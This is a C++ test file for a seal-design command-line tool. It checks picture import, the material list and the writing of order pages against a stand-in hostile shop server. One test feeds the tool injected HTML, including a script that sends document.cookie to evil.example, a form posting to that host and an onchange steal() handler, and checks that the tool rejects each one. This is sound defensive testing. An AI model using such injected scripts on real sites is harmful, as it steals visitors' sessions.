// koruvan-cli import, materials and order.
#include "shop/cp932_text.h"
#include "canvas/design_files.h"
#include "cli/hostile_shop.h"
#include "shop/order_page.h"
#include "canvas/seal_layout.h"
#include "canvas/seal_planes.h"
#include "canvas/size_change.h"
#include "support/temp_home.h"

#include <QFile>
#include <QPainter>
#include <QProcess>
#include <QSettings>

#include <gtest/gtest.h>

using namespace koruvan;
using koruvan::testing::HostileShop;
using koruvan::testing::testHome;

namespace {

// Both streams stay as bytes, so encoded text, tabs and line ends can be compared exactly.
struct CliResult
{
    int status;
    QByteArray out, err;
};

CliResult run(const QStringList &args)
{
    QProcess process;
    // The child gets a copy of the environment with another shop host; the test process keeps its
    // own.
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("KORUVAN_SHOP_HOST", "127.0.0.1:1"); // nothing listens there
    process.setProcessEnvironment(env);
    process.start(QStringLiteral(KORUVAN_CLI), args);
    process.waitForFinished(60000);
    return {process.exitCode(), process.readAllStandardOutput(), process.readAllStandardError()};
}

QString picture()
{
    QImage image(500, 500, QImage::Format_RGB32);
    image.fill(Qt::white);
    // The temporary painter ends with this statement, before the save. The black square covers 200
    // to 299 in both directions.
    QPainter(&image).fillRect(200, 200, 100, 100, Qt::black);
    const QString path = testHome() + "mark.png";
    image.save(path);
    return path;
}

} // namespace

TEST(CliOrder, ImportMakesADesignOfTheChosenSize)
{
    const QString out = testHome() + "design.png";
    const CliResult result = run({"import", picture(), "--size", "12", "-o", out});
    ASSERT_EQ(result.status, 0) << result.err.constData();
    SealCanvas canvas;
    ASSERT_TRUE(readDesignPicture(canvas, QImage(out)).accepted);
    // At 20 pixels to the millimetre the 12 mm face is 240 wide, and 20 pixels on either side make
    // 280.
    EXPECT_EQ(canvas.width(), 280);
    EXPECT_TRUE(canvas.planes.BMPARY1.at(140, 195));
    EXPECT_FALSE(canvas.planes.BMPARY1.at(100, 195));

    // With threshold 0 not even the black square counts as stroke. The same canvas is read into
    // again, so the strokes of the first design must be gone from it.
    ASSERT_EQ(run({"import", picture(), "--size", "12", "--threshold", "0", "-o", out}).status, 0);
    ASSERT_TRUE(readDesignPicture(canvas, QImage(out)).accepted);
    EXPECT_FALSE(canvas.planes.BMPARY1.at(140, 195));
}

TEST(CliOrder, BadValuesExitWithTwo)
{
    const QString out = testHome() + "x.png";
    // The cases that name an output all use the same path, so one check after the loop shows that
    // none of them wrote it.
    for (const QStringList &args :
         {QStringList{"import", picture(), "--size", "11", "-o", out},
          QStringList{"import", picture(), "--size", "12", "--threshold", "70000", "-o", out},
          QStringList{"import", testHome() + "none.png", "--size", "12", "-o", out}, QStringList{"materials", "--what"},
          QStringList{"order", testHome() + "none.png", "-o", out}}) {
        const CliResult result = run(args);
        EXPECT_EQ(result.status, 2) << args.join(' ').toStdString();
        EXPECT_FALSE(result.err.isEmpty());
    }
    EXPECT_FALSE(QFile::exists(out));
}

TEST(CliOrder, MaterialsListTheBuiltInEntries)
{
    for (const QStringList &args : {QStringList{"materials"}, QStringList{"materials", "--offline"}}) {
        const CliResult result = run(args);
        ASSERT_EQ(result.status, 0) << args.join(' ').toStdString();
        const QList<QByteArray> lines = result.out.split('\n');
        ASSERT_EQ(lines.size(), 11);
        EXPECT_EQ(lines[0], "10.5mm\taka\t10.5");
        EXPECT_EQ(lines[9], "角21mm\taka\t角21");
    }
    EXPECT_EQ(run({"materials", "--fetch", "--offline"}).status, 2);
}

TEST(CliOrder, MaterialsFetchSaysWhenTheShopsListCouldNotBeFetched)
{
    HostileShop shop;
    const struct
    {
        const char *what;
        HostileShop::Answer answer;
        const char *reason; // part of the message
    } cases[] = {
        {"redirection", {302, ""}, "answered 302"},
        {"server error", {500, "busy"}, "answered 500"},
        {"oversized", {200, QByteArray(2 * 1024 * 1024 + 1, 'x')}, "more than"},
        {"no entries", {200, "<html>closed today</html>"}, "no entry"},
        {"nobody listening", {}, "could not be fetched"},
    };
    for (const auto &c : cases) {
        shop.answer("/upload/inzai2.php", c.answer);
        const QString host = QByteArray(c.what) == "nobody listening" ? QStringLiteral("127.0.0.1:1") : shop.host();
        const CliResult result = run({"materials", "--fetch", "--shop", host});
        EXPECT_EQ(result.status, 1) << c.what;
        EXPECT_TRUE(result.err.contains("price list could not be fetched")) << c.what << ": " << result.err.constData();
        EXPECT_TRUE(result.err.contains(c.reason)) << c.what << ": " << result.err.constData();
        EXPECT_TRUE(result.out.isEmpty()) << c.what;
    }
    shop.answer("/upload/inzai2.php", {200, koruvan::toCp932(QString::fromUtf8("黒水牛 12mm 4800円:kuro:12,"))});
    const CliResult fetched = run({"materials", "--fetch", "--shop", shop.host()});
    ASSERT_EQ(fetched.status, 0) << fetched.err.constData();
    EXPECT_TRUE(fetched.out.endsWith("黒水牛 12mm 4800円\tkuro\t12\n")) << fetched.out.constData();
}

TEST(CliOrder, OrderWritesThePageOfTheDesign)
{
    const QString design = testHome() + "design.png";
    ASSERT_EQ(run({"import", picture(), "--size", "角18", "-o", design}).status, 0);
    // The stand-in shop's own choice for this size, as the shop sends it.
    const QString fragment = QString::fromUtf8(
        "<p>印材 (角18mm): <select name=\"sozai\">\n<option value=\"kuro\">黒水牛 9800円</option>\n</select></p>\n"
        "<p>サイズ: <select name=\"size\"><option value=\"ka18\" selected>角18mm</option></select></p>");
    HostileShop shop;
    shop.answer("/upload/inzai2.php?size=ka18", {200, koruvan::toCp932(fragment)});
    const QString page = testHome() + "koruvan.html";
    const CliResult result = run({"order", design, "--shop", shop.host(), "-o", page});
    ASSERT_EQ(result.status, 0) << result.err.constData();
    QFile file(page);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QByteArray html = file.readAll();
    SealCanvas canvas;
    ASSERT_TRUE(readDesignPicture(canvas, QImage(design)).accepted);
    EXPECT_EQ(html, orderPage("https://" + shop.host() + "/upload/strtoimg2.php", fragment.toUtf8(), 400, 400,
                              BMPTOSTR(canvas.planes, 400, 400)));
}

namespace {

// An empty seal of a size list item with one bar of strokes, saved as a design file.
QString designOfSize(int sizeIndex)
{
    SealCanvas canvas;
    composeEmptySeal(canvas, sizeIndex);
    for (int x = 60; x < 120; ++x)
        canvas.planes.BMPARY1[x][100] = true;
    canvas.ARYTOIMG(canvas.BMP1);
    const QString path = testHome() + "design.png";
    EXPECT_TRUE(writeImageFile(canvas.BMP1, path, "PNG"));
    return path;
}

} // namespace

// A design of a size no blank is sold in is refused, naming the sizes sold, unless --size
// names the blank; the shop sends no price list here, so the built-in list is what is sold.
TEST(CliOrder, ASizeNotSoldIsRefusedUnlessTheBlankIsNamed)
{
    const QString fragment = QString::fromUtf8(
        "<p>印材: <select name=\"sozai\">\n<option value=\"kuro\">黒水牛 4800円</option>\n</select></p>");
    HostileShop shop;
    shop.answer("/upload/inzai2.php?size=", {200, koruvan::toCp932(fragment)});
    shop.answer("/upload/inzai2.php", {404, ""});
    const struct
    {
        int sizeIndex;
        QStringList extra;
        int status;
        int width; // of the written page; 0: none written
    } cases[] = {
        {0, {}, 2, 0},                   // 丸10mm
        {7, {}, 2, 0},                   // 角9mm
        {14, {}, 2, 0},                  // 角24mm: not in the built-in list
        {0, {"--size", "10.5"}, 0, 250}, // laid out at the named blank
        {7, {"--size", "角12"}, 0, 280},
        {0, {"--size", "10"}, 2, 0}, // a blank that is not sold
        {0, {"--size", "11"}, 2, 0}, // not a size at all
        {2, {}, 0, 280},             // sold: the page as always
        {2, {"--size", "12"}, 0, 280},
    };
    for (const auto &c : cases) {
        const QString design = designOfSize(c.sizeIndex);
        const QString page = testHome() + "koruvan.html";
        QFile::remove(page);
        const CliResult result = run(QStringList{"order", design, "--shop", shop.host(), "-o", page} + c.extra);
        const std::string name = std::to_string(c.sizeIndex) + " " + c.extra.join(' ').toStdString();
        EXPECT_EQ(result.status, c.status) << name << ": " << result.err.constData();
        if (c.width == 0) {
            EXPECT_FALSE(QFile::exists(page)) << name;
            EXPECT_TRUE(result.err.contains("10.5 12 13.5 15 16.5 18 角12 角15 角18 角21")) << name;
            continue;
        }
        QFile file(page);
        ASSERT_TRUE(file.open(QIODevice::ReadOnly)) << name;
        SealCanvas expected;
        ASSERT_TRUE(readDesignPicture(expected, QImage(design)).accepted);
        if (expected.width() != c.width)
            changeSealSize(expected, c.sizeIndex == 7 ? 9 : 1);
        EXPECT_EQ(file.readAll(), orderPage("https://" + shop.host() + "/upload/strtoimg2.php", fragment.toUtf8(),
                                            c.width, c.width, BMPTOSTR(expected.planes, c.width, c.width)))
            << name;
    }
    const CliResult refused = run({"order", designOfSize(0), "--shop", shop.host(), "-o", testHome() + "koruvan.html"});
    EXPECT_TRUE(refused.err.contains(QString::fromUtf8("丸10mm の印材はありません。").toUtf8()))
        << refused.err.constData();
}

TEST(CliOrder, OrderWithoutAUsableMaterialChoiceFailsAndWritesNoPage)
{
    const QString design = testHome() + "design.png";
    ASSERT_EQ(run({"import", picture(), "--size", "12", "-o", design}).status, 0);
    HostileShop shop;
    const struct
    {
        const char *what;
        HostileShop::Answer answer;
        const char *reason; // part of the message
    } cases[] = {
        {"nobody listening", {}, "could not be fetched"},
        {"redirection", {302, ""}, "answered 302"},
        {"server error", {500, "busy"}, "answered 500"},
        {"oversized", {200, QByteArray(2 * 1024 * 1024 + 1, ' ')}, "more than"},
        {"no answer in time", {200, "", true}, "did not answer"},
        {"empty", {200, ""}, "no material choice"},
        {"script", {200, "<p>印材</p><script>fetch('http://evil.example/'+document.cookie)</script>"}, "<script>"},
        {"a second form",
         {200, "<form action=\"http://evil.example/\" method=\"post\"><select name=\"sozai\">"},
         "<form>"},
        {"an event attribute", {200, "<select name=\"sozai\" onchange=\"steal()\"></select>"}, "onchange"},
        {"a forged design field",
         {200, "<select name=\"txt\"><option value=\"kkk\" selected>x</option></select>"},
         "txt"},
    };
    // The shop is given half a second to answer.
    {
        QSettings settings(testHome() + ".config/koruvan/koruvan.conf", QSettings::IniFormat);
        settings.setValue("shop/timeout", 0.5);
    }
    const QString page = testHome() + "koruvan.html";
    for (const auto &c : cases) {
        shop.answer("/upload/inzai2.php", c.answer);
        const QString host = QByteArray(c.what) == "nobody listening" ? QStringLiteral("127.0.0.1:1") : shop.host();
        const CliResult result = run({"order", design, "--shop", host, "-o", page});
        EXPECT_EQ(result.status, 1) << c.what;
        EXPECT_TRUE(result.err.contains("the order page was not written")) << c.what << ": " << result.err.constData();
        EXPECT_TRUE(result.err.contains(c.reason)) << c.what << ": " << result.err.constData();
        EXPECT_FALSE(QFile::exists(page)) << c.what;
    }
}
